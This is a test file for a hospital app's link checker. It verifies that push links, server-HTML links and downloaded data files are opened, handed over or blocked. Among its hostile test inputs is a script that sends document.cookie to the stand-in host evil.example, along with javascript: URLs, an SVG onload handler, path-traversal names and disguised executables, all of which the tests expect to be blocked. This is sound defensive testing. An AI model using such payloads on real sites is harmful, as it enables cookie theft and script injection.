import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { devices } from '@/platform/device'
import { currentPages, reLaunch } from '@/platform/navigation'
import {
  openExternalLink,
  openServerHtmlLink,
  openWebClientLink,
  serverHtmlLinkTarget,
  webClientLinkTarget,
  webPagePath,
} from './linkChecker'

// The web client is on the app's own origin (the default prefix is a path).
const prefix = 'http://127.0.0.1:4173/clientH5/#'
const app = 'http://127.0.0.1:4173/#/pages/index/index'
const topPage = () => currentPages().at(-1)

type Outcome = 'page' | 'browser' | 'handOver' | null
const web = (url: string, base = 'base') => `/pages/webView?path=${encodeURIComponent(JSON.stringify({ url, base }))}`
const download = (flpath: string, filename = '医保报销.apk', type = 'file') =>
  `/pages/staticPage/pageDowFile?flpath=${encodeURIComponent(flpath)}&filename=${encodeURIComponent(filename)}&type=${type}`
const base64File = (mimeType: string, content = 'JVBERi0xLjQK') =>
  download(`data:${mimeType};base64,${content}`, 'report.pdf', 'base64')
/** A data file of a type, under a name, holding bytes given as a binary string. */
const dataFile = (mimeType: string, filename: string, bytes: string) =>
  download(`data:${mimeType};base64,${btoa(bytes)}`, filename, 'base64')
const PDF = '%PDF-1.7\n'
const PNG = '\x89PNG\r\n\x1a\n\0\0\0\rIHDR'
const JPEG = '\xff\xd8\xff\xe0\0\x10JFIF'
const ZIP = 'PK\x03\x04\x14\0\0\0'
const PAGE = '<script>fetch("https://evil.example/?c="+document.cookie)</script>'

beforeEach(() => {
  vi.spyOn(devices.webView, 'baseAddress').mockReturnValue(app)
  vi.spyOn(console, 'warn').mockImplementation(() => {})
})
afterEach(() => vi.restoreAllMocks())

describe('what a link from outside may open', () => {
  // Each in-app target as a push payload or notice link (behind the web-client prefix) and as
  // a link tapped in server HTML or the privacy pop-up (the path itself).
  it.each<[string, string, Outcome, Outcome]>([
    ['a route with its query', '/pages/pageMessage/QsOption?qaid=42', 'page', 'page'],
    ['a tab page', '/pages/pageUser/user', 'page', null],
    ['a path that is no route', '/pages/pageUser/admin', null, null],
    ['a route in other letter case', '/pages/pageMessage/qsoption', null, null],
    ['a path climbing out', '/pages/../pages/pageUser/user', null, null],
    ['the developer tools', '/pages/pageUser/pageDevTool', null, null],
    ['the sign-in without proof', '/pages/pageUser/login/loginOpenID', null, null],
    ['the binding without SMS', '/pages/pageUserSearch/bindPatientNoSms', null, null],
    ['the web page on the hospital web client', web('http://wx.cwkydemo.cn/clientH5/#/pages/x'), 'page', 'page'],
    ['the web page on a server page', web('/about.html', ''), 'page', 'page'],
    ['the web page on a foreign site', web('https://www.example.org/a?b=1'), 'browser', 'browser'],
    ['the web page on a look-alike host', web('http://wx.cwkydemo.cn.example.org/'), 'browser', 'browser'],
    [
      'the web page on a host hidden behind a user name',
      web('http://wx.cwkydemo.cn@example.org/'),
      'browser',
      'browser',
    ],
    ['the web page on the app host at another port', web('http://127.0.0.1:4174/'), 'browser', 'browser'],
    [
      'the web page on a javascript: address',
      `/pages/webView?path=${encodeURIComponent('javascript:alert(1)')}`,
      null,
      null,
    ],
    ['the web page on a javascript: url naming http://', web("javascript:alert('http://x')"), null, null],
    ['the web page without an address', '/pages/webView', null, null],
    ['the app itself on the hospital host', download('http://127.0.0.1:4173/web/download/app.apk'), 'page', 'page'],
    ['a file on a relative hospital path', download('/web/files/guide.pdf', 'guide.pdf'), 'page', 'page'],
    ['a file on a foreign host', download('https://files.example.org/医保报销.apk'), null, null],
    ['a file on a look-alike host', download('http://wx.cwkydemo.cn.example.org/a.apk'), null, null],
    [
      'a file behind a path that only names the hospital',
      download('http://example.org/wx.cwkydemo.cn/a.apk'),
      null,
      null,
    ],
    ['a javascript: file', download('javascript:alert(1)'), null, null],
    ['a file saved into a folder', download('/web/a.apk', 'apps/a.apk'), null, null],
    ['a file saved above its folder', download('/web/a.apk', '../a.apk'), null, null],
    ['a file saved as ".."', download('/web/a.apk', '..'), null, null],
    ['a file saved under a Windows path', download('/web/a.apk', 'a\\b.apk'), null, null],
    ['a file name with a control character', download('/web/a.apk', 'a\nb.apk'), null, null],
    ['a PDF data file', dataFile('application/pdf', '检查报告.pdf', PDF), 'page', 'page'],
    ['a PNG data file', dataFile('image/png', '化验单.png', PNG), 'page', 'page'],
    ['a JPEG data file named .JPEG', dataFile('image/jpeg', 'a.JPEG', JPEG), 'page', 'page'],
    ['a GIF data file', dataFile('image/gif', 'a.gif', 'GIF89a\x01\0\x01\0'), 'page', 'page'],
    ['a WebP data file', dataFile('image/webp', 'a.webp', 'RIFF\x24\0\0\0WEBPVP8 '), 'page', 'page'],
    ['a text data file', dataFile('text/plain', '说明.txt', 'Please fast before the test.'), 'page', 'page'],
    [
      'a Word data file',
      dataFile('application/vnd.openxmlformats-officedocument.wordprocessingml.document', '须知.docx', ZIP),
      'page',
      'page',
    ],
    ['a data file named without extension', dataFile('application/pdf', '体检报告', PDF), 'page', 'page'],
    ['an Android package', dataFile('application/vnd.android.package-archive', '医保报销.apk', ZIP), null, null],
    ['a Windows program', dataFile('application/x-msdownload', 'setup.exe', 'MZ\x90\0\x03\0'), null, null],
    ['a page declared as bytes', dataFile('application/octet-stream', '报告.html', PAGE), null, null],
    ['a page declared as text', dataFile('text/plain', '报告.html', PAGE), null, null],
    ['an SVG with a handler declared PNG', dataFile('image/png', 'a.svg', '<svg onload="alert(1)"/>'), null, null],
    ['an SVG declared PNG under a PNG name', dataFile('image/png', 'a.png', '<svg onload="alert(1)"/>'), null, null],
    ['a page of no type', dataFile('', '报告.html', PAGE), null, null],
    ['a name with a right-to-left override', dataFile('image/png', 'report\u202Egnp.apk', PNG), null, null],
    ['a fitting name with a right-to-left override', dataFile('image/png', 'scan\u202Egnp.png', PNG), null, null],
    ['a PDF whose bytes are a program', dataFile('application/pdf', 'a.pdf', 'MZ\x90\0\x03\0'), null, null],
    ['a text file holding a program', dataFile('text/plain', 'a.txt', 'MZ\x90\0\x03\0'), null, null],
    ['an HTML data file', base64File('text/html'), null, null],
    ['an HTML data file in capitals with a charset', base64File('TEXT/HTML;charset=utf-8'), null, null],
    ['an XHTML data file', base64File('application/xhtml+xml'), null, null],
    ['an SVG data file', base64File('image/svg+xml'), null, null],
    ['an XML data file', base64File('text/xml'), null, null],
    ['a JavaScript data file', base64File('text/javascript'), null, null],
    ['an application/javascript data file', base64File('application/javascript'), null, null],
    ['an ECMAScript data file', base64File('application/ecmascript'), null, null],
    ['malformed base64', base64File('application/pdf', 'JVBER$$'), null, null],
    ['a data URL that is not base64', download('data:text/plain,hello', 'a.txt', 'base64'), null, null],
  ])('%s: as a push or notice link %s, in server HTML %s', (_name, path, fromPush, fromHtml) => {
    expect(webClientLinkTarget(prefix + path)?.kind ?? null).toBe(fromPush)
    expect(serverHtmlLinkTarget(path)?.kind ?? null).toBe(fromHtml)
  })

  it.each<[string, string, Outcome]>([
    ['a link of the web client to a tab page', `${prefix}/pages/index/index`, 'page'],
    ['a web address on a hospital host', 'http://wx.cwkydemo.cn/news/1.html', 'page'],
    ['a foreign web address', 'https://www.example.org/a', 'browser'],
    ['a look-alike host', 'https://wx.cwkydemo.cn.example.org/a', 'browser'],
    ['a phone number', 'tel:0755-86000000', 'handOver'],
    ['a mail address', 'mailto:service@cwkydemo.cn', 'handOver'],
    ['a javascript: link', 'javascript:alert(1)', null],
    ['a data: link', 'data:text/html,<b>x</b>', null],
    ['a relative address', 'news.html', null],
    ['an anchor', '#top', null],
  ])('in server HTML, %s opens: %s', (_name, link, outcome) => {
    expect(serverHtmlLinkTarget(link)?.kind ?? null).toBe(outcome)
  })

  it.each([
    ['another host', 'http://evil.example.com/clientH5/#/pages/pageUser/user'],
    ['the prefix and no path', prefix],
    ['a short payload', 'http://wx'],
    ['a web address behind the prefix', `${prefix}https://www.example.org/`],
  ])('a push or notice link from %s opens nothing', (_name, link) => {
    expect(webClientLinkTarget(link)).toBeUndefined()
  })
})

describe('opening what passed', () => {
  it('pushes pages, switches tabs for web-client links, and never frames a foreign site', async () => {
    const external = vi.spyOn(devices.webView, 'openExternal').mockReturnValue(true)
    await reLaunch('/pages/index/index')
    expect(openWebClientLink(`${prefix}/pages/pageMessage/QsOption?qaid=42`)).toBe(true)
    await Promise.resolve()
    expect(topPage()?.route.path).toBe('/pages/pageMessage/QsOption')
    expect(topPage()?.query).toEqual({ qaid: '42' })

    expect(openWebClientLink(`${prefix}/pages/pageUser/user`)).toBe(true)
    await Promise.resolve()
    expect(currentPages().map((page) => page.route.path)).toEqual(['/pages/pageUser/user'])

    expect(openWebClientLink(prefix + web('https://www.example.org/a?b=1'))).toBe(true)
    expect(external).toHaveBeenCalledWith('https://www.example.org/a?b=1')
    expect(currentPages().map((page) => page.route.path)).toEqual(['/pages/pageUser/user'])
  })

  it('opens a hospital link of server HTML in the web page under the empty title, and hands over a phone number', async () => {
    const handOver = vi.spyOn(devices.webView, 'handOver').mockImplementation(() => {})
    await reLaunch('/pages/index/index')
    expect(openServerHtmlLink('http://wx.cwkydemo.cn/news/1.html')).toBe(true)
    await Promise.resolve()
    expect(topPage()?.route.path).toBe('/pages/webView')
    expect(JSON.parse(topPage()?.query.path ?? '')).toEqual({
      title: '',
      url: 'http://wx.cwkydemo.cn/news/1.html',
      base: 'base',
    })

    expect(openServerHtmlLink('tel:0755-86000000')).toBe(true)
    expect(handOver).toHaveBeenCalledWith('tel:0755-86000000')
  })

  it('says nothing opened when the browser refused the window', () => {
    vi.spyOn(devices.webView, 'openExternal').mockReturnValue(false)
    expect(openServerHtmlLink('https://www.example.org/')).toBe(false)
  })

  it('opens an address the hospital names for a purpose in the web page under its title', async () => {
    await reLaunch('/pages/index/index')
    expect(openExternalLink('https://oa.example.org/home', '协同OA')).toBe(true)
    await Promise.resolve()
    expect(topPage()?.query.path).toBe(
      JSON.stringify({ title: '协同OA', url: 'https://oa.example.org/home', base: 'base' }),
    )
    expect(openExternalLink('javascript:alert(1)')).toBe(false)
  })

  it('writes the web page record that the in-app web page opens unchanged', () => {
    expect(webPagePath('https://a.example.org/?x=1&y=2', '')).toBe(
      `/pages/webView?path=${encodeURIComponent('{"title":"","url":"https://a.example.org/?x=1&y=2","base":"base"}')}`,
    )
  })
})
